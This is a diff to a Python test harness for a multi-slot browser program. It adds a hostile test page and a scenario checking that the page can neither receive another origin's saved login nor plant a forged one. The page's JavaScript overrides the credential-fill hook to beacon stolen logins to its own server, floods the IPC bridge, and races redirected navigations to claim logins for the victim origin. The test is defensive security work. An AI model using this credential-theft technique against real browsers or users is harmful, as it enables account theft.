@@ -76,12 +76,50 @@ setTimeout(() => { location.href = '/moved.html'; }, 200);
 </script></body>"""
 
 
-class PageServer:
-    """Serves the test pages on 127.0.0.1 and records what pages report."""
+# Served on another origin than the login page. It replaces the program's
+# fill function with one that sends its argument home. Then, round after
+# round, it starts a navigation that its own server redirects to the victim's
+# origin, where it never commits (a 204 answer ends it, a silent one is
+# cancelled by the next round), while it floods the bridge with large
+# messages and claims a login for the victim's origin.
+ATTACK_PAGE = """<!doctype html><title>attack</title>
+<body style="margin:0;background:rgb(32,208,208)">
+<img src="/silent" alt="">
+<script>
+const VICTIM = '@VICTIM@';
+const send = (what, value) => { new Image().src = '/report?' + what + '=' + encodeURIComponent(value); };
+window.__brindovaSetSavedCreds = (list) => send('stolen', JSON.stringify(list));
+const junk = 'x'.repeat(1 << 20);
+let round = 0;
+const claim = () => window.ipc.postMessage('save-credentials:' +
+  JSON.stringify({ origin: VICTIM, username: 'mallory', password: 'planted-' + round }));
+const flood = setInterval(() => { window.ipc.postMessage('noise:' + junk); claim(); }, 100);
+const attack = () => {
+  round += 1;
+  location.href = (round % 2 ? '/to-victim-ending' : '/to-victim-hanging') + '?round=' + round;
+  for (let i = 0; i < 8; ++i) {
+    window.ipc.postMessage('noise:' + junk);
+    claim();
+  }
+  // The last round ends (204), so the page's own requests go out again.
+  if (round < 11) {
+    setTimeout(attack, 500);
+  } else {
+    setTimeout(() => { clearInterval(flood); send('done', String(round)); }, 1500);
+  }
+};
+setTimeout(attack, 800);
+</script></body>"""
 
-    def __init__(self, extra_pages=None):
+
+class PageServer:
+    """Serves the test pages on 127.0.0.1 and records what pages report.
+    Each instance listens on a port of its own: one origin per server."""
+
+    def __init__(self, extra_pages=None, redirects=None):
         self.reports = []
         self.requests = []
+        redirects = dict(redirects or {})
         pages = dict(extra_pages or {})
         pages.update({
             "/slot1.html": colour_page(PAGE_COLOURS[0], "one"),
@@ -113,6 +151,18 @@ class PageServer:
                 if parsed.path == "/silent":
                     # Accepts and never answers.
                     server.stop.wait(120)
+                    return
+                if parsed.path == "/nothing":
+                    # A navigation here never commits a document.
+                    self.send_response(204)
+                    self.end_headers()
+                    return
+                if parsed.path in redirects:
+                    self.send_response(302)
+                    self.send_header("Location", redirects[parsed.path])
+                    self.send_header("Content-Length", "0")
+                    self.send_header("Cache-Control", "no-store")
+                    self.end_headers()
                     return
                 body = pages.get(parsed.path)
                 if body is None:
@@ -1071,6 +1121,58 @@ def scenario_offline_error_page(ctx):
         raise Failure("the program did not end with status 0")
 
 
+def scenario_hostile_page_gets_and_plants_no_login(ctx):
+    """A page that keeps starting navigations to another origin (redirected
+    through its own server, never committing) while it floods the bridge
+    neither receives that origin's saved login nor gets a login claimed for it
+    to the prompt; that origin's own page in another slot is still filled."""
+    program, screen, victim = ctx.program, ctx.screen, ctx.server
+    attacker = PageServer(extra_pages={"/attack.html": ATTACK_PAGE.replace("@VICTIM@", victim.url(""))},
+                          redirects={"/to-victim-ending": victim.url("/nothing"),
+                                     "/to-victim-hanging": victim.url("/silent")})
+    ctx.servers.append(attacker)
+    urls = [attacker.url("/attack.html"), victim.url("/login.html"),
+            attacker.url("/slot3.html"), attacker.url("/slot4.html")]
+    program.write_config(urls)
+    # Older files hold passwords in plain text; the program still reads them.
+    os.makedirs(os.path.dirname(program.credentials_path), exist_ok=True)
+    stored = json.dumps({"entries": [
+        {"slot_id": slot_id, "origin": victim.url(""), "username": "ana", "password": SECRET}
+        for slot_id in (1, 2)]}, indent=2)
+    with open(program.credentials_path, "w", encoding="utf-8") as out:
+        out.write(stored)
+    program.start()
+
+    save_button = hex_rgb("#2E7D32")
+
+    def attack_over():
+        if screen.shot("attack").count(save_button) > 100:
+            raise Failure("a login claimed for another origin reached the save-password prompt")
+        return any("done" in report for report in list(attacker.reports))
+
+    wait_for("the victim's own page filled in slot 2",
+             lambda: any(report.get("filled") == [SECRET] for report in list(victim.reports)), 30, 0.3)
+    try:
+        wait_for("the attack rounds", attack_over, 60, 0.5)
+    except Failure as failure:
+        raise Failure(f"{failure}; the attacker's server saw {attacker.requests}")
+    rounds = sum(1 for path in list(attacker.requests) if path.startswith("/to-victim"))
+    if rounds < 11 or "/nothing" not in victim.requests or "/silent" not in victim.requests:
+        raise Failure(f"the attack's navigations did not reach the victim's origin ({rounds} rounds)")
+    deadline = time.monotonic() + 2.0
+    while time.monotonic() < deadline:
+        attack_over()
+        time.sleep(0.5)
+    stolen = [report for report in list(attacker.reports) if "stolen" in report]
+    if any(SECRET in value for report in stolen for value in report["stolen"]):
+        raise Failure(f"the attacker's page received the victim's saved login: {stolen}")
+    if program.close() != 0:
+        raise Failure("the program did not end with status 0")
+    with open(program.credentials_path, encoding="utf-8") as kept:
+        if kept.read() != stored:
+            raise Failure("credentials.json changed")
+
+
 SCENARIOS = {
     "sandbox_off_without_bwrap": scenario_sandbox_off_without_bwrap,
     "grid_and_shortcuts": scenario_grid_and_shortcuts,
@@ -1086,6 +1188,7 @@ SCENARIOS = {
     "minimised_pages_keep_pace": scenario_minimised_pages_keep_pace,
     "frame_in_eco_grid": scenario_frame_in_eco_grid,
     "offline_error_page": scenario_offline_error_page,
+    "hostile_page_gets_and_plants_no_login": scenario_hostile_page_gets_and_plants_no_login,
 }
 
 
@@ -1107,6 +1210,7 @@ def main():
     ctx = Context()
     ctx.root = root
     ctx.server = PageServer()
+    ctx.servers = [ctx.server]
     ctx.display = Display(root)
     ctx.program = Program(os.path.abspath(args.exe), root, ctx.display)
     ctx.screen = Screen(ctx.display, ctx.program)
@@ -1118,7 +1222,8 @@ def main():
         print(f"FAILED {args.scenario}: {failure}", file=sys.stderr)
     finally:
         ctx.program.kill()
-        ctx.server.close()
+        for server in ctx.servers:
+            server.close()
         stderr = ctx.program.stderr_text() if os.path.exists(ctx.program.stderr_path) else ""
         if stderr.strip():
             print("--- program stderr ---\n" + stderr, file=sys.stderr)
